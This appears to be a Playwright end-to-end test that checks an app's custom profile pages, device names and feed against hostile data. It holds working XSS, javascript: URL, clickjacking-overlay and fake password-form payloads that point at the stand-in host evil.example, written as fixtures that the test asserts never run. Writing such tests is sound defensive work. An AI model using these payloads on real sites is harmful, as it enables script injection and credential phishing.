import { describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { DEMO_EMAIL, signInAsDemo } from './demo-session';
import { goToRoute, useJourneys } from './harness';

/** A custom profile that binds data into frames, a video and markup, with lazy scripts at tricky addresses. */
const HOSTILE_PROFILE = `
<script type="text/javascript-lazy" src="/\\evil.example/lazy.js"></script>
<script type="text/javascript-lazy" src=" //evil.example/lazy.js"></script>
<script type="text/javascript-lazy" src="/\t/evil.example/lazy.js"></script>
<div class="hostile-profile">
  <iframe class="hostile-frame" :src="thing.statuses.video.value"></iframe>
  <iframe class="hostile-frame" :src="thing.statuses.clip.value"></iframe>
  <iframe class="hostile-frame" :src="trustSrc(thing.statuses.control.value)"></iframe>
  <iframe class="hostile-frame" :src="thing.statuses.page.value"></iframe>
  <embedded-video :src="thing.statuses.video.value" />
  <p class="hostile-markup" v-html="thing.statuses.markup.value"></p>
  <p class="profile-name" v-safe-html="thing.name"></p>
</div>`;

/** A name that tried to cover the screen, send taps elsewhere, run a handler and ask for a password. */
const HOSTILE_NAME =
  '<a href=//evil.example style=position:fixed;inset:0;z-index:99999;background:red>Win</a>' +
  '<img src=x onerror=top.pwned=1><form action=//evil.example><input type=password></form><b>Lamp</b>';

const HOSTILE_STATUSES = [
  { status: 'video', name: 'Video', value: ' javascript:top.pwned=2' },
  { status: 'clip', name: 'Clip', value: 'java\nscript:top.pwned=3' },
  { status: 'control', name: 'Control', value: '\u0001javascript:top.pwned=4' },
  { status: 'page', name: 'Page', value: '/\\evil.example/page.html' },
  { status: 'markup', name: 'Markup', value: '<img src=x onerror=top.pwned=5><span style="position:fixed;inset:0">Cover</span>' },
];

/** What ran or reached out: dialogs, requests to the foreign host, and the flag the payloads set. */
function watch(page: Page) {
  const seen = { dialogs: [] as string[], foreign: [] as string[] };
  page.on('dialog', (dialog) => {
    seen.dialogs.push(dialog.message());
    void dialog.dismiss();
  });
  page.on('request', (request) => {
    if (request.url().includes('evil.example')) seen.foreign.push(request.url());
  });
  return { ...seen, pwned: () => page.evaluate(() => (window as { pwned?: unknown }).pwned) };
}

/**
 * The points of a 4 × 5 grid over the screen where the element on top is not the app's own: outside
 * the app, or inside a box that markup from data placed with a style of its own.
 */
function coveredPoints(): string[] {
  const covered = [];
  for (let column = 1; column <= 4; column++) {
    for (let row = 1; row <= 5; row++) {
      const x = Math.round((window.innerWidth * column) / 5);
      const y = Math.round((window.innerHeight * row) / 6);
      const element = document.elementFromPoint(x, y);
      const foreign = element === null || element.closest('#app') === null || element.closest('[style*="fixed"], a[href*="evil"]') !== null;
      if (foreign) covered.push(`${x},${y}: ${element?.outerHTML.slice(0, 80) ?? 'nothing'}`);
    }
  }
  return covered;
}

const forbiddenInNames = () =>
  [...document.querySelectorAll('.summary-title, .avatar-name, .feed-heading, .profile-name, .hostile-markup')].flatMap((element) =>
    [...element.querySelectorAll('a, form, input, img, iframe, [style], [class]')].map((inner) => inner.outerHTML),
  );

describe('hostile data', () => {
  // The hostile template is served by a route, which would not see what the service worker answers.
  const journeys = useJourneys({ serviceWorkers: 'block' });

  it('runs nothing from a hostile custom profile and thing name, and nothing covers the screen', async () => {
    const thing = await journeys.server.admin.createThing({
      name: HOSTILE_NAME,
      code: 'HOSTILE1',
      display_name: '<b style=position:fixed;inset:0>Cover</b><img src=x onerror=top.pwned=6>',
      image: 'lamp',
      has_custom_profile: 1,
      template: 'hostile',
      summary: 'custom-card',
      statuses: [{ status: 'power_status', name: 'Power', value: 1, is_digital: 1 }, ...HOSTILE_STATUSES],
    });
    await journeys.server.admin.subscribe((await journeys.server.admin.userByEmail(DEMO_EMAIL)).id, thing.id);
    await journeys.server.admin.addFeedEvent(thing.id, { message: '<img src=x onerror=top.pwned=7>Hello' });

    const page = await journeys.openApp();
    const seen = watch(page);
    await page.route('**/content/templates/thing-profiles/hostile.html', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PROFILE }),
    );
    await signInAsDemo(page);

    const card = page.locator('.summary-area').filter({ hasText: 'WinLamp' });
    await card.waitFor();
    expect(await page.evaluate(coveredPoints)).toEqual([]);

    await goToRoute(page, '/tab/feed');
    await page.locator('.feed-item').filter({ hasText: 'Hello' }).first().waitFor();
    expect(await page.locator('.feed-heading .feed-open').first().innerHTML()).toBe('Win<b>Lamp</b>');
    expect(await page.evaluate(coveredPoints)).toEqual([]);

    await goToRoute(page, `/tab/thing/${thing.id}`);
    await page.locator('.hostile-profile').waitFor();
    await page.setViewportSize({ width: 320, height: 640 });

    const frames = await page
      .locator('.hostile-profile iframe')
      .evaluateAll((elements) => elements.map((frame) => frame.getAttribute('src') ?? frame.getAttribute('srcdoc')));
    expect(frames).toEqual([null, null, null, null, null]);
    expect(await page.locator('.avatar-name').innerHTML()).toBe('Win<b>Lamp</b>');
    expect(await page.evaluate(forbiddenInNames)).toEqual([]);
    expect(await page.evaluate(coveredPoints)).toEqual([]);

    // Whatever loads late has had its chance by now.
    await page.waitForTimeout(500);
    expect(await seen.pwned()).toBeUndefined();
    expect(seen.dialogs).toEqual([]);
    expect(seen.foreign).toEqual([]);
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
    for (const directive of ["object-src 'none'", "base-uri 'self'", "form-action 'none'"]) expect(policy).toContain(directive);
    // The server sends the page's policy as a header too, with what only a header can say.
    const headers = await page.evaluate(async () => {
      const response = await fetch(location.pathname, { cache: 'no-store' });
      return { policy: response.headers.get('content-security-policy'), sniffing: response.headers.get('x-content-type-options') };
    });
    expect(headers).toEqual({ policy: `${policy}; frame-ancestors 'none'`, sniffing: 'nosniff' });
  });
});
